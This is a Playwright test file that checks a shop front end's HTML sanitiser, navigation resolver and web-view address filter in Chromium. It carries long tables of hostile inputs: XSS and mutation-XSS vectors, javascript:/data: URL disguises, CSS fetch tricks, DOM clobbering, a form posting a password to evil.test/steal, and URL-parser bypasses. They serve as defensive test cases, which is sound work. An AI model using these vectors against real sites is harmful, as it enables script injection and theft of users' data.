import { expect, test, type Page } from '@playwright/test'
import { bundleForPage } from './bundle'

/**
 * Hostile input against the code that must stop it, run where that code runs: Chromium's HTML parser
 * (which decides what a mutation vector becomes once inserted) and its URL parser (which decides where
 * an address really points). A test DOM parses both differently, so these tables run here.
 *
 * The page stands on the backend's own origin, https://shop.test; https://img.test is a picture host;
 * every address the vectors must not reach is on evil.test.
 */

const OWN = 'https://shop.test'

const ENTRY = `
import DOMPurify from 'dompurify'
import { sanitizeHtml } from '@/components/JyfParser/sanitize'
import { allowedWebOrigins, resolveTarget, resolveWebUrl } from '@/host/links'
import { sandboxFor, webViewAddress } from '@/services/webView'
Object.assign(window, {
  app: { DOMPurify, sanitizeHtml, allowedWebOrigins, resolveTarget, resolveWebUrl, sandboxFor, webViewAddress },
})
`

let bundle = ''
test.beforeAll(async () => {
  bundle = await bundleForPage(ENTRY, { VITE_HTTP_REQUEST_URL: OWN, VITE_WEBVIEW_HOSTS: 'help.test' })
})

interface Watch {
  requests: string[]
  navigations: string[]
  popups: number
}

/** A blank page on the backend's origin with the bundle loaded; every other request is recorded and refused. */
async function blankPage(page: Page): Promise<Watch> {
  const seen: Watch = { requests: [], navigations: [], popups: 0 }
  await page.route('**/*', async (route) => {
    const url = route.request().url()
    if (url === `${OWN}/`) {
      await route.fulfill({
        contentType: 'text/html',
        body: '<!doctype html><html><head><meta charset="utf-8"></head><body><div id="out"></div></body></html>',
      })
      return
    }
    seen.requests.push(url)
    await route.abort()
  })
  page.context().on('page', () => seen.popups++)
  await page.goto(`${OWN}/`)
  page.on('framenavigated', (f) => {
    if (f === page.mainFrame()) seen.navigations.push(f.url())
  })
  await page.addScriptTag({ content: bundle })
  return seen
}

// ---- the sanitiser ---------------------------------------------------------------------------------

/**
 * [name, html, a selector the safe part must still match]. `PWN` stands for a call that records
 * the vector's number on the page; a vector that runs anything reports itself.
 */
type Vector = [string, string, string?]

const VECTORS: Vector[] = [
  // script
  ['a script element', '<script>PWN</script><p>a</p>', 'p'],
  ['an outside script', '<script src="https://evil.test/x.js"></script><p>a</p>', 'p'],
  ['a script tag split by another', '<scr<script>ipt>PWN</scr</script>ipt>'],
  ['a picture after an empty comment', '<!--><img src=x onerror=PWN>-->'],
  ['a picture in a CDATA section', '<![CDATA[><img src=x onerror=PWN>]]>'],
  ['a processing instruction', '<?xml-stylesheet href="https://evil.test/x.xsl"?><p>a</p>', 'p'],
  ['a stray closing tag before a picture', '<p>a</p></div></body><img src=x onerror=PWN>', 'p'],
  // event handlers
  [
    'handlers on an allowed picture',
    '<img src="https://img.test/a.png" onerror=PWN onload=PWN>',
    'img[src="https://img.test/a.png"]',
  ],
  ['upper-case handler', '<IMG SRC=x ONERROR=PWN>'],
  ['slashes instead of spaces', '<img/src=x/onerror=PWN>'],
  ['a handler glued to the previous attribute', '<img src="https://img.test/a.png" alt="x"onerror=PWN>', 'img'],
  ['click and hover handlers', '<p onclick=PWN onmouseover=PWN onpointerover=PWN>tap</p>', 'p'],
  ['toggle on an open details', '<details open ontoggle=PWN><summary>s</summary></details>'],
  ['body onload', '<body onload=PWN><p>a</p>', 'p'],
  ['focus on an autofocus field', '<input autofocus onfocus=PWN>'],
  ['focus on an autofocus link', '<a href="https://img.test/" autofocus onfocus=PWN>x</a>', 'a'],
  ['marquee start', '<marquee onstart=PWN>x</marquee>'],
  ['a media source error', '<video><source onerror=PWN></video><audio src=x onerror=PWN></audio>'],
  ['an attribute that quotes its way out', '<p title="&quot; onclick=&quot;PWN">x</p>', 'p[title]'],
  // svg and math, mutation vectors
  ['svg onload', '<svg onload=PWN><circle r=5 /></svg>'],
  ['svg script', '<svg><script>PWN</script></svg>'],
  ['svg animation begin', '<svg><animate onbegin=PWN attributeName=x dur=1s></animate></svg>'],
  ['svg link to javascript:', '<svg><a xlink:href="javascript:PWN"><text y=20>x</text></a></svg>'],
  ['svg foreign object', '<svg><foreignObject><img src=x onerror=PWN></foreignObject></svg>'],
  ['svg style holding markup', '<svg><p><style><img src=x onerror=PWN></style></p></svg>'],
  ['svg closing paragraph into a style', '<svg></p><style><a id="</style><img src=1 onerror=PWN>">'],
  [
    'math table mglyph style',
    '<math><mtext><table><mglyph><style><img src=x onerror=PWN></style></mglyph></table></mtext></math>',
  ],
  ['math nested forms', '<form><math><mtext></form><form><mglyph><style></math><img src onerror=PWN>'],
  ['math link', '<math href="javascript:PWN">x</math>'],
  ['math action link', '<math><maction actiontype="statusline#" xlink:href="javascript:PWN">x</maction></math>'],
  [
    'svg use of a data document',
    `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='x' onerror='PWN'/></svg>#x"/></svg>`,
  ],
  // template, noscript, style and raw-text breakouts
  ['a template', '<template><img src=x onerror=PWN></template>'],
  ['a nested template', '<template><template><script>PWN</script></template></template><p>ok</p>', 'p'],
  ['a noscript breakout', '<noscript><p title="</noscript><img src=x onerror=PWN>"></noscript>'],
  ['a noembed breakout', '<noembed><img title="</noembed><img src=x onerror=PWN>"></noembed>'],
  ['a style holding markup', '<style><img src=x onerror=PWN></style>'],
  ['a style sheet import', '<style>@import "https://evil.test/a.css";</style><p>x</p>', 'p'],
  ['a textarea breakout', '<textarea></textarea><img src=x onerror=PWN></textarea>'],
  ['a title holding markup', '<title><img src=x onerror=PWN></title>'],
  ['an xmp holding markup', '<xmp><img src=x onerror=PWN></xmp>'],
  // javascript: in every disguise
  ['javascript: link', '<a href="javascript:PWN">x</a>', 'a'],
  ['mixed-case javascript:', '<a href="JaVaScRiPt:PWN">x</a>', 'a'],
  ['decimal entities', '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;PWN">x</a>', 'a'],
  ['zero-padded entities', '<a href="&#0000106;&#0000097;vascript:PWN">x</a>', 'a'],
  ['hex entities and a named colon', '<a href="&#x6A;avascript&colon;PWN">x</a>', 'a'],
  ['a tab inside the scheme', '<a href="java&#x09;script:PWN">x</a>', 'a'],
  ['a new line inside the scheme', '<a href="java&#x0A;script:PWN">x</a>', 'a'],
  ['leading control characters and spaces', '<a href=" &#x01;&#x1F; javascript:PWN">x</a>', 'a'],
  ['a percent-encoded scheme', '<a href="%6Aavascript:PWN">x</a>', 'a'],
  // data: and vbscript:
  ['data: link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>', 'a'],
  ['data: svg picture', `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='PWN'/>">`],
  ['data: frame', '<iframe src="data:text/html,<p>x</p>"></iframe>'],
  ['vbscript: link', '<a href="vbscript:msgbox(1)">x</a>', 'a'],
  ['vbscript: picture', '<img src="vbscript:msgbox(1)">'],
  // srcset
  ['srcset on an allowed picture', '<img src="https://img.test/a.png" srcset="https://evil.test/2x.png 2x">', 'img'],
  ['srcset with sizes', '<img src="https://img.test/a.png" sizes="1px" srcset="http://evil.test/w.png 1w">', 'img'],
  [
    'a picture element source',
    '<picture><source srcset="https://evil.test/p.png"><img src="https://img.test/a.png"></picture>',
  ],
  // styles that fetch
  ['a background url', '<p style="background:url(https://evil.test/bg.png);color:red">x</p>', 'p[style]'],
  [
    'a background image beside a colour',
    `<p style="background-color:red;background-image:url('//evil.test/a.png')">x</p>`,
    'p[style]',
  ],
  ['a list-style image-set', `<ul><li style="list-style:image-set('https://evil.test/ls.png' 1x)">x</li></ul>`, 'li'],
  ['a prefixed image-set', '<ul><li style="list-style:-webkit-image-set(url(//evil.test/a.png) 1x)">x</li></ul>', 'li'],
  ['an image() value', `<ul><li style="list-style-type:image('https://evil.test/i.png')">x</li></ul>`, 'li'],
  [
    'a cross-fade value',
    '<p style="width:cross-fade(url(https://evil.test/a.png), url(https://evil.test/b.png), 50%)">x</p>',
    'p',
  ],
  ['a border image', '<p style="border:1px solid red;border-image:url(https://evil.test/b.png) 30">x</p>', 'p'],
  ['a cursor picture', '<p style="cursor:url(https://evil.test/c.png),auto">x</p>', 'p'],
  ['generated content', '<p style="content:url(https://evil.test/c.png)">x</p>', 'p'],
  ['css escapes', '<p style="color:red;b\\61ckground:u\\72l(https://evil.test/e.png)">x</p>', 'p'],
  ['a css comment inside url', '<p style="background:ur/**/l(https://evil.test/c.png)">x</p>', 'p'],
  ['an entity inside the property', '<p style="&#98;ackground:url(https://evil.test/ent.png)">x</p>', 'p'],
  ['a table background attribute', '<table background="https://evil.test/t.png"><tr><td>x</td></tr></table>', 'td'],
  ['a style sheet link', '<link rel="stylesheet" href="https://evil.test/l.css"><p>x</p>', 'p'],
  ['a plain-http picture', '<img src="http://evil.test/plain.png">'],
  // A look-alike of a root-relative address is shown as the address it really is: another host's
  // https picture, never the backend's own.
  ['a root-relative look-alike with a backslash', '<img src="/\\img.test/x.png">', 'img[src="https://img.test/x.png"]'],
  ['a root-relative look-alike with a tab', '<img src="/&#9;/img.test/x.png">', 'img[src="https://img.test/x.png"]'],
  ['a picture with credentials', '<img src="https://evil.test@img.test/a.png">'],
  // frames, objects, forms
  ['a srcdoc frame', '<iframe srcdoc="&lt;script&gt;parent.PWN&lt;/script&gt;"></iframe>'],
  ['a frameset', '<frameset><frame src="javascript:PWN"></frameset>'],
  ['an object with javascript:', '<object data="javascript:PWN"></object>'],
  ['an outside object', '<object data="https://evil.test/x.swf"><param name=x value=y></object>'],
  ['an embed', '<embed src="https://evil.test/e.svg"><embed src="javascript:PWN">'],
  ['a form posting to javascript:', '<form action="javascript:PWN"><button>提交</button></form>'],
  ['a button with formaction', '<form id=f1></form><button form=f1 formaction="javascript:PWN">x</button>'],
  [
    'a form posting away',
    '<form action="https://evil.test/steal" method=post><input name=pwd value=1><input type=submit></form>',
  ],
  ['a legacy isindex', '<isindex action="javascript:PWN" prompt="x">'],
  // meta, base, area
  ['a meta refresh to javascript:', '<meta http-equiv="refresh" content="0;url=javascript:PWN">'],
  ['a meta refresh away', '<meta http-equiv="refresh" content="0;url=https://evil.test/r">'],
  [
    'a base that moves relative addresses',
    '<base href="https://evil.test/"><img src="/uploads/a.png"><a href="x">x</a>',
    `img[src="${OWN}/uploads/a.png"]`,
  ],
  ['a javascript: base', '<base href="javascript:PWN//"><a href="/x">x</a>', 'a'],
  [
    'an image map area',
    '<map name="m"><area shape="default" href="javascript:PWN"></map><img usemap="#m" src="https://img.test/a.png">',
    'img',
  ],
  ['a ping on a link', '<a href="https://img.test/" ping="https://evil.test/ping">x</a>', 'a[href]'],
  // DOM clobbering
  ['a picture named after a document method', '<img name="getElementById" src="https://img.test/a.png">', 'img'],
  ['a form with an id and a named field', '<form id="__cfg"><input name="x"></form>'],
  ['an anchor with an id and a name', '<a id="__cfg" name="__cfg" href="https://img.test/">x</a>', 'a'],
  [
    'a picture named cookie',
    '<img name="cookie" src="https://img.test/a.png"><img id="defaultView" src="https://img.test/b.png">',
    'img',
  ],
  ['the container id taken again', '<p id="out">x</p>', 'p'],
  ['an embed named forms', '<embed name="forms"><object name="body"></object>'],
  // borrowed styles and attributes
  ['app classes, data and slots', '<p is="x" slot="y" part="z" class="van-overlay" data-x="1" tabindex="1">x</p>', 'p'],
  ['a link that keeps its opener', '<a href="https://img.test/" target="_top" rel="opener">x</a>', 'a[href]'],
  ['an overlay over the app', '<div style="position:fixed;inset:0;z-index:9999">cover</div>', 'div'],
]

/** Elements that must never reach the page: code, frames, foreign markup, forms, meta and media. */
const DANGEROUS_TAGS = [
  'script',
  'style',
  'iframe',
  'frame',
  'frameset',
  'object',
  'embed',
  'applet',
  'param',
  'svg',
  'math',
  'template',
  'noscript',
  'noembed',
  'form',
  'input',
  'button',
  'textarea',
  'select',
  'isindex',
  'meta',
  'base',
  'link',
  'area',
  'map',
  'source',
  'picture',
  'video',
  'audio',
  'canvas',
  'marquee',
  'details',
  'title',
  'xmp',
  'use',
  'animate',
  'foreignobject',
]

/** Attributes a safe element may carry; everything else (handlers, srcset, ids, names, classes…) is a fault. */
const SAFE_ATTRS = [
  'href',
  'src',
  'alt',
  'title',
  'width',
  'height',
  'colspan',
  'rowspan',
  'align',
  'valign',
  'style',
  'color',
  'size',
  'target',
  'rel',
]

test.describe('the sanitiser in Chromium', () => {
  test('DOMPurify passes its own check here, so both passes run', async ({ page }) => {
    await blankPage(page)
    const out = await page.evaluate(() => {
      const { DOMPurify } = (
        window as unknown as { app: { DOMPurify: { isSupported: boolean; sanitize(h: string): string } } }
      ).app
      return {
        supported: DOMPurify.isSupported,
        out: DOMPurify.sanitize('<p title="t">a<img src="https://x.test/a.png" onerror="b"></p>'),
      }
    })
    expect(out).toEqual({ supported: true, out: '<p title="t">a<img src="https://x.test/a.png"></p>' })
  })

  test(`${VECTORS.length} hostile vectors: nothing runs, nothing dangerous stays, nothing is fetched from elsewhere`, async ({
    page,
  }) => {
    expect(VECTORS.length).toBeGreaterThanOrEqual(60)
    const seen = await blankPage(page)
    const rows = VECTORS.map(([name, html, keeps], i) => ({ name, html: html.replaceAll('PWN', `__pwn(${i})`), keeps }))

    const report = await page.evaluate(
      async ({ rows, own, dangerous, safeAttrs }) => {
        type App = { sanitizeHtml(h: string, o: { baseUrl: string; tagStyle?: Record<string, string> }): string }
        const w = window as unknown as { app: App; __hits: number[]; __pwn(i: number): void }
        w.__hits = []
        w.__pwn = (i) => void w.__hits.push(i)
        const out = document.getElementById('out')!
        const boxes = rows.map((row) => {
          const box = document.createElement('div')
          // What the page component does: the sanitised text straight into the live document.
          box.innerHTML = w.app.sanitizeHtml(row.html, { baseUrl: own, tagStyle: { img: 'max-width:100%' } })
          out.appendChild(box)
          return box
        })
        // Links that a user could follow stay put; anything else is left to its default action, so a
        // javascript: address or a form that slipped through would run or submit here.
        document.addEventListener(
          'click',
          (e) => {
            const a = (e.target as Element).closest?.('a[href]')
            if (a && /^(https?|mailto|tel):/i.test(a.getAttribute('href') ?? '')) e.preventDefault()
          },
          true,
        )
        const events = [
          'click',
          'dblclick',
          'mouseover',
          'mouseenter',
          'mousedown',
          'pointerover',
          'focus',
          'focusin',
          'keydown',
          'input',
          'toggle',
          'load',
          'error',
          'animationstart',
          'transitionend',
        ]
        for (const box of boxes) {
          for (const el of Array.from(box.querySelectorAll('*'))) {
            for (const type of events) el.dispatchEvent(new Event(type, { bubbles: true }))
            if (el instanceof HTMLElement) el.click()
          }
        }
        await new Promise((r) => setTimeout(r, 800))

        const urlProps = [
          'background-image',
          'list-style-image',
          'border-image-source',
          'content',
          'cursor',
          'mask-image',
        ]
        const problems: string[] = []
        boxes.forEach((box, i) => {
          const tag = `#${i} ${rows[i].name}`
          for (const el of Array.from(box.querySelectorAll('*'))) {
            const name = el.localName
            if (el.namespaceURI !== 'http://www.w3.org/1999/xhtml') problems.push(`${tag}: foreign element <${name}>`)
            if (dangerous.includes(name)) problems.push(`${tag}: <${name}>`)
            for (const attr of el.getAttributeNames()) {
              if (!safeAttrs.includes(attr)) problems.push(`${tag}: attribute ${attr} on <${name}>`)
            }
            const href = el.getAttribute('href')
            if (href !== null) {
              const u = new URL(href, document.baseURI)
              if (!['http:', 'https:', 'mailto:', 'tel:'].includes(u.protocol)) problems.push(`${tag}: href ${href}`)
              if (/^https?:/.test(u.protocol) && !/noopener/.test(el.getAttribute('rel') ?? ''))
                problems.push(`${tag}: opener kept`)
              if (el.hasAttribute('target') && el.getAttribute('target') !== '_blank') problems.push(`${tag}: target`)
            }
            const src = el.getAttribute('src')
            if (src !== null) {
              const u = new URL(src, document.baseURI)
              if (name !== 'img' || (u.protocol !== 'https:' && u.origin !== own) || u.username)
                problems.push(`${tag}: src ${src}`)
            }
            const style = (el as HTMLElement).style?.cssText ?? ''
            if (/url\(|image-set|image\(|cross-fade|element\(|expression/i.test(style))
              problems.push(`${tag}: style ${style}`)
            const computed = getComputedStyle(el)
            for (const p of urlProps) {
              if (/url\(|image-set/i.test(computed.getPropertyValue(p))) problems.push(`${tag}: computed ${p}`)
            }
            if (['fixed', 'absolute', 'sticky'].includes(computed.position))
              problems.push(`${tag}: position ${computed.position}`)
          }
          if (rows[i].keeps && !box.querySelector(rows[i].keeps!))
            problems.push(`${tag}: the safe part (${rows[i].keeps}) is gone`)
        })
        // Nothing named by the vectors reached the globals the app reads.
        if (typeof document.getElementById !== 'function') problems.push('document.getElementById clobbered')
        if (typeof document.cookie !== 'string') problems.push('document.cookie clobbered')
        if (document.forms.length) problems.push('a form reached the page')
        if ('__cfg' in window) problems.push('window.__cfg clobbered')
        if (document.getElementById('out') !== out) problems.push('the container id was taken')
        if (document.baseURI !== `${own}/`) problems.push(`the base moved to ${document.baseURI}`)
        return { problems, hits: w.__hits.map((i) => rows[i].name) }
      },
      { rows, own: OWN, dangerous: DANGEROUS_TAGS, safeAttrs: SAFE_ATTRS },
    )

    expect(report.hits, 'vectors that ran').toEqual([])
    expect(report.problems).toEqual([])
    expect(seen.requests.filter((u) => !u.startsWith('https://img.test/') && !u.startsWith(`${OWN}/`))).toEqual([])
    expect(seen.navigations).toEqual([])
    expect(seen.popups).toBe(0)
    expect(page.url()).toBe(`${OWN}/`)
  })
})

// ---- navigation targets and the web view ------------------------------------------------------------

/** The origins the bundle above allows: the backend's own and the one web-view host of its setting. */
const ALLOWED = ['https://shop.test', 'https://help.test']

type Kind = 'route' | 'web' | null

/** [name, target, what the resolver must make of it]. */
const TARGETS: [string, unknown, Kind][] = [
  // in-app routes, and routes that try to leave the table or the origin
  ['a tab', '/pages/index/index', 'route'],
  ['a page without the leading slash', 'pages/goods_details/index?id=1', 'route'],
  ['surrounding spaces', '  /pages/index/index  ', 'route'],
  ['a query naming another host', '/pages/index/index?to=%2F%2Fevil.test%2Fx', 'route'],
  ['a fragment naming another host', '/pages/index/index#//evil.test/x', 'route'],
  ['a prototype key in the query', '/pages/index/index?__proto__=1&constructor=2', 'route'],
  ['a double slash into another host', '/pages//evil.test/index', null],
  ['a protocol-relative page', '//pages/index/index', null],
  ['dot segments', '/pages/../../evil.test/index', null],
  ['dot segments after a real page', '/pages/index/index/../../../x', null],
  ['encoded dot segments', '/pages/%2e%2e/%2e%2e/index', null],
  ['a backslash', '/pages/index/index\\..\\..\\x', null],
  ['a tab before the page', '\t/pages/index/index', null],
  ['a new line in the page', '/pages/index\n/index', null],
  ['a line separator in the page', '/pages/index\u2028/index', null],
  ['full-width letters', '/pages/ｉｎｄｅｘ/index', null],
  ['a page outside the table', '/pages/evil/index', null],
  ['a malformed escape', '/pages/goods_details/index?id=%E0%A4%A', null],
  ['a very long target', `/pages/index/index?x=${'a'.repeat(3000)}`, null],
  // web addresses
  ["the backend's own page", 'https://shop.test/h5/about', 'web'],
  ['an allowed help page', 'https://help.test/faq?a=1', 'web'],
  ['an allowed host in capitals', 'https://HELP.test/faq', 'web'],
  ['the default port written out', 'https://help.test:443/faq', 'web'],
  ['a scheme without slashes, which browsers complete', 'https:help.test/faq', 'web'],
  ['an ideographic full stop, which browsers read as a dot', 'https://help\u3002test/faq', 'web'],
  ['another port of an allowed host', 'https://help.test:8443/', null],
  ["another port of the backend's host", 'https://shop.test:8443/', null],
  ['plain http', 'http://help.test/', null],
  ['credentials before an allowed host', 'https://help.test@evil.test/', null],
  ['an allowed host as the user name', 'https://help.test:x@evil.test/', null],
  ['a backslash before the at sign', 'https://evil.test\\@help.test/', null],
  ['an allowed host after a fragment', 'https://evil.test#@help.test/', null],
  ['an allowed host after a query', 'https://evil.test?@help.test/', null],
  ['an encoded slash in the host', 'https://help.test%2F@evil.test/', null],
  ['an allowed host as a prefix', 'https://help.test.evil.test/', null],
  ['a trailing dot on the host', 'https://help.test./faq', null],
  ['an allowed host in the path', 'https://evil.test/help.test', null],
  ['one slash only', 'https:/evil.test/', null],
  ['protocol-relative', '//help.test/faq', null],
  ['full-width letters in the host', 'https://ｅｖｉｌ.test/', null],
  ['a numeric host', 'https://0x7f000001/', null],
  ['an IPv6 host', 'https://[::1]/', null],
  ['a NUL in the host', 'https://help.test\u0000.evil.test/', null],
  ['javascript:', 'javascript:alert(document.cookie)', null],
  ['javascript: in capitals with a space', ' JAVASCRIPT:alert(1)', null],
  ['javascript: that looks like an address', 'javascript://help.test/%0aalert(1)', null],
  ['javascript: split by a new line', 'java\nscript:alert(1)', null],
  ['data:', 'data:text/html,<script>alert(1)</script>', null],
  ['vbscript:', 'vbscript:msgbox(1)', null],
  ['blob:', 'blob:https://shop.test/6b1a7c40-0000-4000-8000-000000000000', null],
  ['filesystem:', 'filesystem:https://shop.test/temporary/x', null],
  ['nothing', '', null],
  ['not a text', 42, null],
  ['an object', { toString: () => 'https://help.test/' }, null],
]

/** [name, the web view's url query as the host hands it over, whether it is shown]. */
const WEB_VIEW: [string, unknown, boolean][] = [
  ['a decoded allowed address', 'https://help.test/a?b=1', true],
  ['an allowed address encoded once more', encodeURIComponent('https://help.test/a?b=1'), true],
  ['an address encoded twice more', encodeURIComponent(encodeURIComponent('https://help.test/a')), false],
  ['an encoded javascript:', encodeURIComponent('javascript:alert(1)'), false],
  ['an encoded data:', encodeURIComponent('data:text/html,<script>alert(1)</script>'), false],
  ['an encoded foreign host', 'https%3A%2F%2Fevil.test%2F', false],
  ['encoded credentials', 'https%3A%2F%2Fhelp.test%40evil.test%2F', false],
  ['an encoded backslash', 'https%3A%2F%2Fevil.test%5C%40help.test%2F', false],
  ['an encoded new line', 'https%3A%2F%2Fhelp.test%0A.evil.test%2F', false],
  ["another port of the backend's host", 'https://shop.test:8443/', false],
  ['another port, encoded', encodeURIComponent('https://shop.test:8443/'), false],
  ['a malformed escape', 'https%3A%2F%2Fhelp.test%E0%A4%A', false],
  ['nothing', undefined, false],
]

test.describe('navigation targets and the web view in Chromium', () => {
  test(`${TARGETS.length} targets and ${WEB_VIEW.length} web-view addresses: only routes of the table and allowed https origins`, async ({
    page,
  }) => {
    const seen = await blankPage(page)
    // Functions and non-texts can't cross into the page; they are resolved there from a marker.
    const targets = TARGETS.map(([, raw]) =>
      typeof raw === 'string' ? raw : typeof raw === 'number' ? { n: raw } : { o: 1 },
    )
    const views = WEB_VIEW.map(([, raw]) => raw ?? null)

    const out = await page.evaluate(
      async ({ targets, views, allowed, own }) => {
        type Resolved = { kind: 'route'; path: string; url: string } | { kind: 'web'; url: string } | null
        type App = {
          resolveTarget(raw: unknown): Resolved
          webViewAddress(raw: unknown): string | null
          sandboxFor(url: string, appOrigin: string): string
          allowedWebOrigins(): Set<string>
        }
        const { app } = window as unknown as { app: App }
        const unwrap = (t: unknown) =>
          typeof t === 'object' && t !== null
            ? 'n' in t
              ? (t as { n: number }).n
              : { toString: () => 'https://help.test/' }
            : t
        const problems: string[] = []
        const allowedNow = [...app.allowedWebOrigins()].sort()
        if (JSON.stringify(allowedNow) !== JSON.stringify([...allowed].sort())) problems.push(`allowed ${allowedNow}`)

        /** Where the browser itself would go for an address the resolver let through. */
        const where = (url: string) => {
          const a = document.createElement('a')
          a.href = url
          return { origin: a.origin, protocol: a.protocol, user: a.username + a.password, path: a.pathname }
        }
        const kinds = targets.map((raw, i) => {
          const t = app.resolveTarget(unwrap(raw))
          if (t?.kind === 'route') {
            const w = where(t.url)
            if (w.origin !== own || w.path !== t.path || !t.path.startsWith('/pages/'))
              problems.push(`target #${i} leaves: ${t.url}`)
          } else if (t?.kind === 'web') {
            const w = where(t.url)
            if (w.protocol !== 'https:' || w.user || !allowed.includes(w.origin))
              problems.push(`target #${i} goes to ${t.url}`)
          }
          return t ? t.kind : null
        })

        const shown = views.map((raw) => app.webViewAddress(raw))
        const frames: HTMLIFrameElement[] = []
        shown.forEach((url, i) => {
          if (url === null) return
          const w = where(url)
          if (w.protocol !== 'https:' || w.user || !allowed.includes(w.origin))
            problems.push(`web view #${i} shows ${url}`)
          const sandbox = app.sandboxFor(url, own)
          if (w.origin === own && sandbox.includes('allow-same-origin'))
            problems.push(`web view #${i} shares the app's storage`)
          // The frame the page would draw, so the request it makes is the browser's own reading.
          const frame = document.createElement('iframe')
          frame.setAttribute('sandbox', sandbox)
          frame.src = url
          document.body.appendChild(frame)
          frames.push(frame)
        })
        await new Promise((r) => setTimeout(r, 500))
        return { kinds, shown: shown.map((u) => u !== null), problems, frames: frames.length }
      },
      { targets, views, allowed: ALLOWED, own: OWN },
    )

    expect(out.problems).toEqual([])
    expect(Object.fromEntries(TARGETS.map(([name], i) => [name, out.kinds[i]]))).toEqual(
      Object.fromEntries(TARGETS.map(([name, , kind]) => [name, kind])),
    )
    expect(Object.fromEntries(WEB_VIEW.map(([name], i) => [name, out.shown[i]]))).toEqual(
      Object.fromEntries(WEB_VIEW.map(([name, , shown]) => [name, shown])),
    )
    expect(out.frames).toBeGreaterThan(0)
    // Every request the frames made went to an allowed origin.
    expect(seen.requests.map((u) => new URL(u).origin).filter((o) => !ALLOWED.includes(o))).toEqual([])
    expect(seen.navigations).toEqual([])
  })
})
